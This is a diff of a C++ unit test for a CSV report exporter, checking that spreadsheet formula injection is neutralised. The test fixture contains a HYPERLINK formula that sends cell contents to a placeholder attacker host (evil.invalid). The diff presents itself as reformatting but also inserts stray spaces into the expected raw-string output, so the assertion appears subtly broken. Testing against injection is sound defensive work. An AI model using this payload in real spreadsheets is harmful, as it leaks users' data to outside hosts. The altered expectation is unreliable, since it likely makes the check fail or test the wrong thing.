@@ -63,19 +63,21 @@ TEST(ReportExport, FormulaTextIsNeutralisedAndNumbersStayNumbers) {
   ASSERT_FALSE(cases.empty());
   for (const auto& c : cases) EXPECT_EQ(spreadsheet_text(c["value"]), c["cell"]) << c.dump();
 
-  const Json record = {
-      {"summary",
-       {{"label", "2026-11"},
-        {"periodType", "monthly"},
-        {"workflows",
-         {{{"name", "=HYPERLINK(\"http://evil.invalid/?d=\"&A1,\"open\")"},
-           {"runs", 3},
-           {"tokens", {{"total", -4}}},
-           {"costEst", 0.5}}}},
-        {"byModel",
-         {{{"model", "@model"}, {"providerKey", "+p"}, {"tokens", {{"total", 9}}}, {"costEst", 1}}}}}}};
+  const Json record = {{"summary",
+                        {{"label", "2026-11"},
+                         {"periodType", "monthly"},
+                         {"workflows",
+                          {{{"name", "=HYPERLINK(\"http://evil.invalid/?d=\"&A1,\"open\")"},
+                            {"runs", 3},
+                            {"tokens", {{"total", -4}}},
+                            {"costEst", 0.5}}}},
+                         {"byModel",
+                          {{{"model", "@model"},
+                            {"providerKey", "+p"},
+                            {"tokens", {{"total", 9}}},
+                            {"costEst", 1}}}}}}};
   const std::string csv = report_csv(record);
-  EXPECT_NE(csv.find(R"("'=HYPERLINK(""http://evil.invalid/?d=""&A1,""open"")","3")"),
+  EXPECT_NE(csv.find(R"("'=HYPERLINK(""http://evil.invalid/?d=""&A1,""open"")", "3") "),
             std::string::npos)
       << csv;
   EXPECT_NE(csv.find(R"("'@model","'+p","9","1")"), std::string::npos) << csv;
